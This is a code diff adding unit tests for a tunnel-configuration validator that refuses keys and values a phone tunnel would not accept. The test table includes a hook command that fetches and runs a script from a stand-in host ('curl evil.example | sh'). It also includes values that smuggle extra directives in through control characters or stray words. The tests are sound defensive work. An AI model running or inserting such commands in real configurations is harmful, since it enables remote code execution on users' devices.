@@ -27,3 +27,64 @@ describe('the tunnel check against what the app hands over', () => {
     expect(checkTunnelConfig(applySecuritySettings(backend, key(1), 'gaming', {}))).toMatchObject({ ok: true });
   });
 });
+
+describe('the tunnel check refuses what the phone tunnel would', () => {
+  const good = [
+    '[Interface]',
+    `PrivateKey = ${key(1)}`,
+    'Address = 10.8.0.7/32, fd00::7/128',
+    'DNS = 1.1.1.1, 2606:4700:4700::1111, corp.example',
+    'MTU = 1280',
+    'ListenPort = 51820',
+    'FwMark = 0x1f',
+    'IncludedApplications = com.android.chrome',
+    'Jc = 4',
+    'I1 = <b 0xf6ab3267fa><c><t><r 10>',
+    '',
+    '[Peer]',
+    `PublicKey = ${key(9)}`,
+    `PresharedKey = ${key(3)}`,
+    'AllowedIPs = 0.0.0.0/0, ::/0',
+    'Endpoint = [2001:db8::1]:51820',
+    'PersistentKeepalive = off',
+  ];
+  const withLine = (line: string, section: 'interface' | 'peer' = 'interface') => {
+    const lines = [...good];
+    lines.splice(section === 'interface' ? 2 : lines.length, 0, line);
+    return lines.join('\n');
+  };
+
+  it('accepts every key the phone tunnel reads, in any letter case, with comments, tabs and carriage returns', () => {
+    const text = good.map((l) => (l.startsWith('Jc') ? 'jC\t=\t4   # junk packets' : l)).join('\r\n');
+    const check = checkTunnelConfig(text);
+    expect(check).toMatchObject({ ok: true });
+    if (check.ok) expect(check.settings).toMatchObject({ includedApplications: ['com.android.chrome'], obfuscation: { Jc: '4', I1: '<b 0xf6ab3267fa><c><t><r 10>' } });
+  });
+
+  it.each([
+    ['a hook command', 'PostUp = curl evil.example | sh', '"PostUp" is not supported'],
+    ['a routing table', 'Table = off', '"Table" is not supported'],
+    ['a saved configuration', 'SaveConfig = true', '"SaveConfig" is not supported'],
+    ['a key nobody knows', 'Foo = 1', 'unknown interface key "Foo"'],
+    ['a key that only resembles an obfuscation key', 'J = 1', 'unknown interface key "J"'],
+    ['an obfuscation number that is not one', 'H1 = ten', 'H1 has no valid value'],
+    ['an empty obfuscation text', 'I2 =', 'I2 has no valid value'],
+    ['a listen port that is not one', 'ListenPort = 70000', 'ListenPort must be a port number'],
+    ['a firewall mark that is not one', 'FwMark = mark', 'FwMark must be a number'],
+    ['a DNS entry that is not an address', 'DNS = 1.1.1.1, 1.1.1.1 rm', 'DNS must be a list'],
+    ['a package list with a stray name', 'ExcludedApplications = com.a,com b', 'package names'],
+    ['both app lists', 'ExcludedApplications = com.a', 'both ExcludedApplications and IncludedApplications'],
+    ['a second private key', `PrivateKey = ${key(2)}`, 'more than one PrivateKey'],
+    ['a line with a form feed', 'Jmin = 40\fPostUp = x', 'control character'],
+    ['a value that a bare carriage return splits', 'Jmin = 40\rPostUp = x', '"PostUp" is not supported'],
+    ['a peer key in the wrong section', 'Jc = 4', 'unknown peer key "Jc"', 'peer'],
+    ['a preshared key that is not a key', 'PresharedKey = secret', 'PresharedKey must be 32 bytes', 'peer'],
+  ] as Array<[string, string, string, ('interface' | 'peer')?]>)('refuses %s with its reason', (_name, line, reason, section) => {
+    const check = checkTunnelConfig(withLine(line, section));
+    expect(check.ok).toBe(false);
+    if (!check.ok) {
+      expect(check.reason).toContain(reason);
+      expect(check.reason).not.toContain(key(1));
+    }
+  });
+});
